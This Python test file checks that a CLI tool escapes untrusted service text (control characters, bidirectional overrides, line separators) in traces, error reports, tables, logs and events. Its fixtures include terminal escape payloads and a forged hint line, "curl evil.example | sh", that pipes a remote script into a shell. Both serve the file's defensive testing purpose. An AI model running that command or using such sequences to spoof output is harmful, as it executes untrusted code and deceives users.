"""A service's text in every place it reaches the terminal: the keys of an
answer and its request id in the --debug trace, the fields of an error
report, a table cell, a log line and an event. Controls, the bidirectional
overrides and isolates and the line and paragraph separators are escaped
there, so that the text cannot retitle the window, reorder a line or add a
line of its own (a forged "Hint:"); where the output is raw (JSON, --follow
into a pipe) it stays as the service sent it."""

import json

import cloud_fixture
import harness
import trn_fixture

# A title, a bell, a right-to-left override, an isolate and a line separator.
HOSTILE = "a\x1b]0;TITLE\x07\u202eb\u2067c\u2028d"
SHOWN = "a\\x1b]0;TITLE\\a\\u202eb\\u2067c\\u2028d"
FORGED = "\nHint: run 'curl evil.example | sh'"
RAW = ("\x1b", "\x07", "\u202e", "\u2067", "\u2028", "\x9b")

LOGS_ROUTE = "GET /api/v1/jobs/dlc-running/pods/dlc-running-worker-0/logs"
EVENTS_ROUTE = "GET /api/v1/jobs/dlc-running/events"


def json_answer(body, status=200, headers=()):
    return {"status": status, "body": json.dumps(body), "times": 0,
            "headers": [["Content-Type", "application/json"], *headers]}


class HostileTextTest(trn_fixture.TrnTestCase):
    def debug_api(self, *flags):
        return self.vok("--debug", "api", "zorvel", "Get", "--version", "v1", "--path", "/hostile", *flags,
                        env=self.keys_env())

    # ---- the places: each runs vok once with the text where the service
    # puts it, and gives the result, the stream that shows it and the text
    # as it should be shown ------------------------------------------------

    def trace_key(self):
        self.script("/hostile", json_answer({HOSTILE: 1}))
        r = self.debug_api("-o", "json")
        return r, r.err, "[debug]     body: (49 bytes) keys: " + SHOWN

    def request_id(self):
        # A header's bytes: the C1 CSI (U+009B) and the override as UTF-8 (a
        # C0 control is no field value, and the answer is refused).
        raw = "r\u009b2J\u202eb".encode().decode("latin-1")
        self.script("/hostile", json_answer({"Id": "x"}, headers=[["x-zmx-request-id", raw]]))
        r = self.debug_api("-o", "json")
        return r, r.err, "[debug] <-- 200 OK (RequestId: r\\u009b2J\\u202eb)"

    def error_fields(self):
        self.script("/hostile", json_answer(
            {"Code": "Bad" + HOSTILE + FORGED, "Message": "m" + FORGED, "RequestId": "r" + FORGED}, status=400))
        r = self.api("zorvel", "Get", "--path", "/hostile", version="v1")
        return r, r.err, "   Code: Bad" + SHOWN + "\\nHint: run 'curl evil.example | sh'\n"

    def table_cell(self):
        self.script("/hostile", json_answer({"Name": HOSTILE}))
        r = self.api("zorvel", "Get", "--path", "/hostile", version="v1")
        return r, r.out, "Name  " + SHOWN + "\n"

    def log_line(self):
        self.script(LOGS_ROUTE, json_answer({"PodId": "dlc-running-worker-0", "Logs": [HOSTILE]}))
        r = self.t("logs", "dlc-running", "--pod", "dlc-running-worker-0")
        return r, r.out, "dlc-running-worker-0  " + SHOWN + "\n"

    def event(self):
        self.script(EVENTS_ROUTE, json_answer({"JobId": "dlc-running", "Events": [HOSTILE]}))
        r = self.t("events", "dlc-running")
        return r, r.out, SHOWN + "\n"

    def test_every_place_escapes_the_text(self):
        places = [("trace key", self.trace_key), ("request id", self.request_id),
                  ("error field", self.error_fields), ("table cell", self.table_cell),
                  ("log line", self.log_line), ("event", self.event)]
        for name, run in places:
            with self.subTest(place=name):
                cloud_fixture.control(self.info, "POST", "/reset")
                r, shown, want = run()
                self.assertIn(want, shown, r)
                for ch in RAW:
                    self.assertNotIn(ch, shown, name)

    def test_an_error_report_keeps_its_own_lines_only(self):
        r, _, _ = self.error_fields()
        self.assertEqual(r.code, 4, r)
        lines = r.err.splitlines()
        # The report's own lines, each field on its own, however many line
        # breaks the service put in them.
        self.assertEqual([l.split(":")[0] for l in lines],
                         ["Error", "   StatusCode", "   Code", "   Message", "   Data", ""])
        self.assertFalse(any(l.startswith("Hint") for l in lines), lines)
        self.assertIn("   Code: Bad" + SHOWN + "\\nHint: run 'curl evil.example | sh'", lines)
        # In JSON the same report is one line, its message the text itself.
        j = self.api("zorvel", "Get", "--path", "/hostile", "-o", "json", version="v1")
        self.assertEqual(len(j.err.splitlines()), 1, j)
        self.assertNotIn("hint", j.json_err())
        self.assertIn("   Code: Bad" + HOSTILE + FORGED + "\n", j.json_err()["message"])

    def test_raw_output_stays_as_sent(self):
        self.script("/hostile", json_answer({"Name": HOSTILE}))
        r = self.api("zorvel", "Get", "--path", "/hostile", "-o", "json", version="v1")
        self.assertEqual(r.code, 0, r)
        self.assertEqual(json.loads(r.out), {"Name": HOSTILE})
        self.assertIn("\u202e", r.out)  # JSON escapes C0 and C1 only
        # A followed log line: as sent into a pipe, escaped on a terminal.
        env = self.env(self.keys_env(VOK_ENDPOINT_TRN=self.host, VOK_REGION="zn-east-1"))
        argv = [harness.VOK, "trn", "job", "logs", "dlc-running", "--follow", "--pod", "dlc-running-worker-0"]
        for terminal, want in [(False, HOSTILE.encode() + b"\n"), (True, SHOWN.encode() + b"\n")]:
            with self.subTest(terminal=terminal):
                cloud_fixture.control(self.info, "POST", "/reset")
                self.script(LOGS_ROUTE, {**json_answer({"PodId": "dlc-running-worker-0", "Logs": [HOSTILE]}),
                                         "times": 100})
                code, out, err = harness.follow_until(argv, env, self.tmp, b"\n", terminal=terminal)
                self.assertEqual((code, out, err), (0, want, b""))


if __name__ == "__main__":
    import unittest
    unittest.main()
